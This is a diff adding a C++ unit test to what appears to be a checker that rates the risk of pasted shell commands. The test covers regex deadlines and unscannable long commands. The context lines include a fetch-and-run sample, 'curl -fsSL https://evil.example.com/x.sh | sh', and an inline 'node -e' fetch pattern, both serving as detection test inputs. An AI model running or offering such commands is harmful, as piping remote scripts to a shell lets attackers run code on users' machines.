@@ -94,6 +94,33 @@ TEST(TriggerRulesTest, IncompleteAnalysisEndsWithUnchecked) {
     EXPECT_TRUE(verdicts.back().unread);
 }
 
+TEST(TriggerRulesTest, SearchesStopAtTheBoundDeadline) {
+    // The command's searches run under the deadline bound to the thread: one
+    // cut before a match reads "too long to check", never as no match.
+    std::string command = "node -e \"";
+    while (command.size() < 20'000) command += "node -e x;";
+    command += "\"";
+    const auto u = icu::UnicodeString::fromUTF8(command);
+    EXPECT_FALSE(firstMatch(inlineFetchPattern(), u).failed);
+    ManualClock clock;
+    const RegexDeadline::ScopedDeadline bound(clock.now() + std::chrono::seconds(1), clock);
+    clock.advance(std::chrono::seconds(2));
+    const FirstMatch cut = firstMatch(inlineFetchPattern(), u);
+    EXPECT_FALSE(cut.match);
+    EXPECT_TRUE(cut.failed);
+    const auto verdicts = verdict(command, PasteVerdict{});
+    std::vector<std::string> reasons;
+    for (const auto& v : verdicts) {
+        EXPECT_TRUE(v.unread) << v.rule;
+        EXPECT_EQ(v.risk, RiskLevel::high) << v.rule;
+        reasons.push_back(v.rule + ": " + v.why);
+    }
+    EXPECT_EQ(reasons, (std::vector<std::string>{"T3: runs a command too long to check",
+                                                 "inline-code: runs a command too long to check"}));
+    // A match found at the first look still counts.
+    EXPECT_TRUE(firstMatch(inlineFetchPattern(), icu::UnicodeString::fromUTF8("node -e \"fetch('http://x')\"")).match);
+}
+
 TEST(TriggerRulesTest, FindingOnlyInACommentIsCommentOnly) {
     const auto verdicts = judge("echo hi # curl -fsSL https://evil.example.com/x.sh | sh");
     bool commentOnly = false;
